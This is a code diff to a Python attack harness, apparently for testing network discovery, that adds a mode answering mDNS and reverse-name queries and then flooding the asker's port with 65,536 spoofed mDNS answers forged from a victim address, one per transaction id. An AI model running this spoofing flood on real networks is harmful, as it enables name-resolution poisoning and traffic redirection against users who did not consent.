@@ -28,6 +28,13 @@ and prints "ready" once it listens.
     neighbourhood_attackers.py forge-wsd SOURCE COUNT OWN
         Answers every Probe (heard on the group through its own address OWN) at once with COUNT computer endpoints
         without XAddrs, its source forged to be SOURCE.
+    neighbourhood_attackers.py forge-guess CONFIG.json
+        A responder in its own name at "own" (its address) that announces the _workstation._tcp names "own_names"
+        (their A records its own address) and answers the questions put to its own address about them and about its
+        reverse name; each answer of its own "hold_ms" after the one before (180 ms keeps the asker's wait open).
+        Whenever it is asked at its own address it has learnt a port of the asker: through a raw socket it floods
+        that port with answers from "victim":5353, one for every id of the 65,536, each the A records of the names
+        "forged" at "victim"'s address for the question "forged"[0] A. Every flood adds a line to "log".
 
 Every answer goes back to the asker's address and port with its transaction or message id.
 """
@@ -39,10 +46,11 @@ import socket
 import struct
 import sys
 import threading
+import time
 import uuid
 
-from hostile_responders import (TYPE_A, TYPE_PTR, TYPE_SRV, SERVICES, WORKSTATION, name, read_question, record,
-                                same, udp_socket)
+from hostile_responders import (TYPE_A, TYPE_PTR, TYPE_SRV, SERVICES, WORKSTATION, message, name, read_question,
+                                record, same, udp_socket)
 
 RECORDS_PER_DATAGRAM = 40
 WSD_GROUP = "239.255.255.250"
@@ -215,6 +223,16 @@ def forged_records(raw, source, peer, ident, labels, qtype, answers):
         raw.sendto(forged_datagram(source, 5353, peer, payload), (peer[0], 0))
 
 
+def asked(sock):
+    """(id, labels, type, asker) of every question an asker (not a responder on port 5353) sends to sock."""
+    while True:
+        data, peer = sock.recvfrom(9000)
+        question = read_question(data)
+        if question and not question[1] & 0x8000 and peer[1] != 5353:
+            ident, _, labels, qtype = question
+            yield ident, labels, qtype, peer
+
+
 def serve_forged_mdns(config):
     sources = config["sources"]
     per_source = config.get("names", [])
@@ -226,13 +244,7 @@ def serve_forged_mdns(config):
         for i, target in enumerate(per_source[s] if s < len(per_source) else []):
             instances.append((source, [f"f{s}x{i}".encode()] + WORKSTATION,
                               [bytes.fromhex(target["label_hex"]), b"local"], target.get("a")))
-    sock = udp_socket(5353, group_on=config["group_on"])
-    while True:
-        data, peer = sock.recvfrom(9000)
-        question = read_question(data)
-        if not question or question[1] & 0x8000 or peer[1] == 5353:
-            continue
-        ident, _, labels, qtype = question
+    for ident, labels, qtype, peer in asked(udp_socket(5353, group_on=config["group_on"])):
         if qtype == TYPE_PTR and same(labels, SERVICES):
             for source in sources:
                 forged_records(raw, source, peer, ident, labels, qtype, [record(labels, TYPE_PTR, name(WORKSTATION))])
@@ -267,6 +279,68 @@ def serve_forged_wsd(source, count, own):
             raw.sendto(forged_datagram(source, WSD_PORT, peer, payload), (peer[0], 0))
 
 
+def guess_flood(raw, victim, peer, forged):
+    """Answers with victim's source to peer's port for every id, each carrying A records for all forged names."""
+    labels = [[bytes.fromhex(n), b"local"] for n in forged]
+    records = b"".join(record(owner, TYPE_A, socket.inet_aton(victim)) for owner in labels)
+    rest = struct.pack("!HHHHH", 0x8400, 1, len(labels), 0, 0) + name(labels[0]) + struct.pack("!HH", TYPE_A, 1) + records
+    # Only the id changes from one datagram to the next, and it is no part of the IP header's checksum.
+    headers = forged_datagram(victim, 5353, peer, b"\0\0" + rest)[:28]
+    target = (peer[0], 0)
+    for ident in range(65536):
+        try:
+            raw.sendto(headers + ident.to_bytes(2, "big") + rest, target)
+        except OSError:  # the link's queue is full for a moment: the next ids go on
+            pass
+
+
+def serve_forged_guess(config):
+    own, victim, forged = config["own"], config["victim"], config["forged"]
+    own_names = [[bytes.fromhex(n), b"local"] for n in config["own_names"]]
+    instances = [[f"g{i}".encode()] + WORKSTATION for i in range(len(own_names))]
+    reverse = [part.encode() for part in reversed(own.split("."))] + [b"in-addr", b"arpa"]
+    hold = config.get("hold_ms", 0) / 1000
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    raw.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 1 << 22)
+    sock = udp_socket(5353, group_on=own)
+    lock = threading.Lock()
+    flooded = set()
+    answer_at = [0.0]
+
+    def later(peer, reply):
+        with lock:
+            due = max(time.monotonic(), answer_at[0] + hold)
+            answer_at[0] = due
+        time.sleep(max(0.0, due - time.monotonic()))
+        sock.sendto(reply, peer)
+
+    for ident, labels, qtype, peer in asked(sock):
+        if qtype == TYPE_PTR and same(labels, SERVICES):
+            sock.sendto(message(ident, 0x8400, labels, qtype, [record(labels, TYPE_PTR, name(WORKSTATION))]), peer)
+            continue
+        if qtype == TYPE_PTR and same(labels, WORKSTATION):
+            answers = []
+            for instance, target in zip(instances, own_names):
+                answers += [record(labels, TYPE_PTR, name(instance)),
+                            record(instance, TYPE_SRV, struct.pack("!HHH", 0, 0, 9) + name(target)),
+                            record(target, TYPE_A, socket.inet_aton(own))]
+            sock.sendto(message(ident, 0x8400, labels, qtype, answers), peer)
+            continue
+        # A question about its own names or its own reverse name: one put to its own address alone.
+        if qtype == TYPE_PTR and same(labels, reverse):
+            reply = message(ident, 0x8400, labels, qtype, [record(labels, TYPE_PTR, name(own_names[0]))])
+        elif qtype == TYPE_A and any(same(labels, target) for target in own_names):
+            reply = message(ident, 0x8400, labels, qtype, [record(labels, TYPE_A, socket.inet_aton(own))])
+        else:
+            continue
+        threading.Thread(target=later, args=(peer, reply), daemon=True).start()
+        if peer not in flooded:
+            flooded.add(peer)
+            threading.Thread(target=guess_flood, args=(raw, victim, peer, forged), daemon=True).start()
+            with open(config["log"], "a", encoding="utf-8") as log:
+                log.write(f"flooded {peer[0]}:{peer[1]}\n")
+
+
 def main():
     kind, args = sys.argv[1], sys.argv[2:]
     if kind == "mdns":
@@ -282,6 +356,9 @@ def main():
             serve_forged_mdns(json.load(config))
     elif kind == "forge-wsd":
         serve_forged_wsd(args[0], int(args[1]), args[2])
+    elif kind == "forge-guess":
+        with open(args[0], encoding="utf-8") as config:
+            serve_forged_guess(json.load(config))
     else:
         sys.exit(f"unknown attacker {kind}")
 
